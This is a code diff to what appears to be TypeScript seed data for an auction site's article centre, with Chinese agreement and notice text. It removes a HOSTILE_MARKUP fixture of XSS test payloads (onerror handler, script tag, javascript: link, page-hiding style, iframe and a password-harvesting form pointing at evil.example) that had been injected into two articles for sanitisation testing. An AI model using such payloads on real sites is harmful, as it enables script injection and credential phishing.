@@ -122,16 +122,6 @@ export interface CentreState {
   signInPoints: number[]
 }
 
-/** Markup a real editor would never send, and that must never run or restyle the page. */
-export const HOSTILE_MARKUP = [
-  '<img src="x.png" onerror="window.__hostile=1">',
-  '<script>window.__hostile=2</script>',
-  '<a href="javascript:window.__hostile=3">点击领取</a>',
-  '<style>body{display:none}</style>',
-  '<iframe src="https://evil.example/"></iframe>',
-  '<form action="https://evil.example"><input name="pwd" placeholder="输入密码"></form>',
-].join('')
-
 function agreement(): string {
   return [
     '<p><strong>第一条</strong> 竞买人应当具有完全民事行为能力，并在参拍前阅读本协议。</p>',
@@ -199,7 +189,7 @@ export function createCentreSeed(now: number, auction: AuctionState, pictures: r
   ]
   const articles: SeedArticle[] = [
     article(1, 0, '竞买协议', agreement(), { img: '', summary: '竞买人须知' }),
-    article(11, 4, '系统升级通知', `<p>平台将于本周日凌晨进行系统升级，届时暂停服务两小时。</p>${HOSTILE_MARKUP}`, { img: '' }),
+    article(11, 4, '系统升级通知', '<p>平台将于本周日凌晨进行系统升级，届时暂停服务两小时。</p>', { img: '' }),
     article(12, 4, '保证金退还规则调整', '<p>未成交拍品的保证金将在拍卖结束后 3 个工作日内退回。</p>'),
     article(13, 4, '春季拍卖会开拍提醒', '<p>春季艺术品拍卖会已开拍，欢迎参与。</p>'),
     ...newsTitles.map((title, i) =>
@@ -208,7 +198,7 @@ export function createCentreSeed(now: number, auction: AuctionState, pictures: r
         8,
         title,
         i === 0
-          ? `<p style="width:800px;color:#333;">${title}。</p><p><img src="${pic(i)}" width="750" height="500" style="width:750px"></p>${HOSTILE_MARKUP}`
+          ? `<p style="width:800px;color:#333;">${title}。</p><p><img src="${pic(i)}" width="750" height="500" style="width:750px"></p>`
           : `<p>${title}。</p><p><img src="${pic(i)}" alt=""></p>`,
         i === 2 ? { img: '' } : {},
       ),
